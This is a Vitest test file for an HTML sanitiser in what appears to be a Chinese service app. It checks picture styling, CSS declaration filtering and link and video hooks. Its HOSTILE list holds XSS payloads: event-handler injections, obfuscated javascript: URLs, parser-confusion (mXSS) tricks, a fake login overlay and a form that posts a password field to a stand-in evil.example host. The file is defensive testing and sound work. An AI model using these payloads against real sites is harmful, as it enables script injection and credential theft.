// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { createRequire } from 'node:module'
import path from 'node:path'
import { renderRichText, safeStyle } from './richtext'

/**
 * The part of a jsdom instance used here. `__ran` is the flag the hostile samples try to set; it
 * stays undefined as long as none of their code runs.
 */
interface Dom {
  window: Window & typeof globalThis & { __ran?: number }
}
/** a separate DOM that does run scripts and inline handlers, to prove nothing in the output runs */
const { JSDOM } = createRequire(path.resolve('package.json'))('jsdom') as {
  /**
   * Without `runScripts` the DOM only parses, which is enough for reading attributes; with
   * 'dangerously' it also executes inline handlers.
   */
  JSDOM: new (html?: string, options?: { runScripts?: 'dangerously' }) => Dom
}

describe('pictures in service markup', () => {
  it('gives every picture the same look, its own style giving way, and lists them in order', () => {
    const { html, images } = renderRichText(
      `<p>开工前</p><img src="/files/a.jpg"><p>水电</p><img src='/files/b.jpg' style="width:900px;float:left"><img src=/files/c.jpg width="1200">`,
    )
    const doc = new JSDOM(html).window.document
    const pics = [...doc.querySelectorAll('img')]
    // centred on a line of its own, never wider than the column, its height following
    const look = 'max-width:90%;height:auto;display:block;margin:16px auto;'
    expect(pics.map((p) => p.getAttribute('style'))).toEqual([look, look, look])
    expect(images).toEqual(['/files/a.jpg', '/files/b.jpg', '/files/c.jpg'])
  })

  // Null counts as empty text and returns before the sanitiser is needed. A picture without `src`
  // is still styled, but it has no address to put in the list.
  it.each([
    ['no pictures', '<p>只有文字</p>', []],
    ['empty content', '', []],
    ['not text at all', null, []],
    ['a picture without an address is not listed', '<img><img src="/files/x.png">', ['/files/x.png']],
  ])('%s', (_name, markup, images) => {
    expect(renderRichText(markup).images).toEqual(images)
  })

  it('leaves harmless markup as it was', () => {
    const markup = '<h3>验收要点</h3><p style="text-indent:2em;color:#333">墙面<strong>空鼓</strong>率不超过<em>5%</em>。</p><ul><li>一</li></ul><table><tbody><tr><td>项目</td></tr></tbody></table>'
    expect(renderRichText(markup).html).toBe(markup)
  })
})

describe('styles of service markup', () => {
  // A declaration must pass several gates. `background` falls because the shorthand is not a kept
  // property, while `background-color:url(...)` has a kept name and falls on its value. `display`
  // needs a listed value, so `contents` goes. A backslash is refused whatever it spells. In
  // `margin:0 -20px` the minus after a space is enough to drop the whole margin.
  it.each([
    ['position:fixed;top:0;left:0;z-index:9999;color:red', 'color:red'],
    ['position: absolute !important', ''],
    ['transform:scale(10);font-size:30px', 'font-size:30px'],
    ['background:url(javascript:alert(1));background-color:#fff', 'background-color:#fff'],
    ['background-color:url(https://t.example/p.gif)', ''],
    ['color:expression(alert(1))', ''],
    ['color:\\72 ed', ''],
    ['margin-top:-500px;margin-bottom:10px', 'margin-bottom:10px'],
    ['margin:0 -20px', ''],
    ['display:contents;text-align:center', 'text-align:center'],
    ['color:var(--van-primary-color)', ''],
    ['font-family:"微软雅黑", sans-serif; line-height:1.8', 'font-family:"微软雅黑", sans-serif;line-height:1.8'],
  ])('%s keeps %j', (input, kept) => {
    // One bad declaration never takes its neighbours along, and a style with nothing left comes
    // back as an empty string.
    expect(safeStyle(input)).toBe(kept)
  })
})

/** Markup that tries to run code, leave the view or reach the app. */
const HOSTILE = [
  '<img src=x onerror="window.__ran=1">',
  '<script>window.__ran=1</script>',
  '<svg onload="window.__ran=1"><circle r="4"/></svg>',
  '<a href="javascript:window.__ran=1">点我</a>',
  '<a href="JaVaScRiPt:window.__ran=1">点我</a>',
  '<a href="&#106;avascript:window.__ran=1">点我</a>',
  '<a href=" javascript:window.__ran=1">点我</a>',
  '<a href="java\tscript:window.__ran=1">点我</a>',
  '<iframe src="javascript:window.__ran=1"></iframe>',
  '<iframe srcdoc="<script>parent.__ran=1</script>"></iframe>',
  '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">假登录框</div>',
  '<p style="background:url(javascript:window.__ran=1)">x</p>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__ran=1">',
  '<noscript><p title="</noscript><img src=x onerror=window.__ran=1>"></noscript>',
  '<object data="javascript:window.__ran=1"></object><embed src="javascript:window.__ran=1">',
  '<body onload="window.__ran=1">正文</body>',
  '<details open ontoggle="window.__ran=1"><summary>s</summary></details>',
  '<video src="x" onerror="window.__ran=1" autoplay></video>',
  '<video poster="javascript:window.__ran=1"><source src="x" onerror="window.__ran=1"></video>',
  '<link rel="stylesheet" href="https://evil.example/a.css"><style>*{display:none}</style>',
  '<meta http-equiv="refresh" content="0;url=javascript:window.__ran=1">',
  '<base href="https://evil.example/">',
  '<div class="van-overlay" id="app" name="cookie">x</div>',
  '<img src="x" style="position:absolute;top:0">',
  '<p style="margin-top:-2000px">盖住标题</p>',
  '<div popover>弹层</div>',
  '<p onclick="window.__ran=1" onmouseover="window.__ran=1">悬停</p>',
  '<a href="https://example.org" onclick="window.__ran=1" target="_top">外链</a>',
  '<template><img src=x onerror=window.__ran=1></template>',
  '<dialog open>对话框</dialog>',
  '<marquee onstart="window.__ran=1">跑马灯</marquee>',
  '<isindex action="javascript:window.__ran=1" type="image">',
  '<img src="data:image/svg+xml,<svg onload=window.__ran=1>">',
  '<input autofocus onfocus="window.__ran=1">',
]

/**
 * Wider than the sanitiser's own tag list in one respect: `svg` and `math` are not named there and
 * are kept out by its HTML-only profile.
 */
const FORBIDDEN_TAGS = ['script', 'iframe', 'form', 'input', 'button', 'object', 'embed', 'style', 'link', 'meta', 'base', 'svg', 'math', 'template', 'dialog', 'noscript']

describe('hostile markup', () => {
  // Each sample gets a DOM of its own, so a flag set by one cannot be blamed on another.
  it.each(HOSTILE)('%s renders without anything that can run, submit or escape', (markup) => {
    const { html } = renderRichText(markup)
    const dom = new JSDOM('<!doctype html><body></body>', { runScripts: 'dangerously' })
    const win = dom.window
    // Script elements inserted through `innerHTML` do not execute by the HTML standard, though
    // inline handlers do become active. The flag alone would therefore miss a surviving script;
    // the tag check below catches it.
    win.document.body.innerHTML = html
    const elements = [...win.document.body.querySelectorAll('*')]
    for (const el of elements) {
      expect(FORBIDDEN_TAGS).not.toContain(el.tagName.toLowerCase())
      for (const attr of [...el.attributes]) {
        expect(attr.name).not.toMatch(/^on/i)
        // These names would let markup borrow the app's styles, stand in for its elements, leave
        // the page's layer or act without a tap. The sample with `class="van-overlay" id="app"`
        // must lose both.
        expect(['class', 'id', 'name', 'popover', 'autoplay', 'autofocus', 'srcdoc', 'action']).not.toContain(attr.name)
        if (['href', 'src', 'poster', 'action', 'data'].includes(attr.name)) {
          // Whitespace and NULs are removed before matching, because browsers ignore tabs and line
          // breaks inside a scheme: `java\tscript:` would still count as `javascript:`.
          expect(attr.value.replace(/[\s\0]/g, '')).not.toMatch(/^javascript:/i)
        }
        // `-\d` finds negative lengths such as `-2000px` but not the hyphen in `max-width`, so the
        // common picture style passes.
        if (attr.name === 'style') expect(attr.value).not.toMatch(/position|z-index|url\(|transform|-\d/i)
      }
      // Fires the events by hand, so a handler that normally waits for a tap, a hover or a failed
      // load gets its chance to set the flag now.
      for (const type of ['error', 'load', 'click', 'mouseover', 'focus', 'toggle']) el.dispatchEvent(new win.Event(type))
    }
    expect(win.__ran).toBeUndefined()
    // Shuts the DOM down, so nothing it still has pending runs on into the next sample.
    dom.window.close()
  })

  // The markup asks for `_top`, which would replace the app itself. The link hook runs after the
  // attributes are filtered, so its `target` and `rel` have the last word.
  it('opens links in a new place with no way back to the app', () => {
    const doc = new JSDOM(renderRichText('<a href="https://example.org/x" target="_top">外链</a>').html).window.document
    const a = doc.querySelector('a')!
    expect(a.getAttribute('href')).toBe('https://example.org/x')
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  })

  // The two attributes come from different places: `autoplay` is on the forbidden list, while
  // `controls` is added by the hook although the markup never asked for it.
  it('gives videos in the markup their controls and never starts them', () => {
    const doc = new JSDOM(renderRichText('<video src="/files/v.mp4" autoplay></video>').html).window.document
    const v = doc.querySelector('video')!
    expect(v.hasAttribute('controls')).toBe(true)
    expect(v.hasAttribute('autoplay')).toBe(false)
  })
})
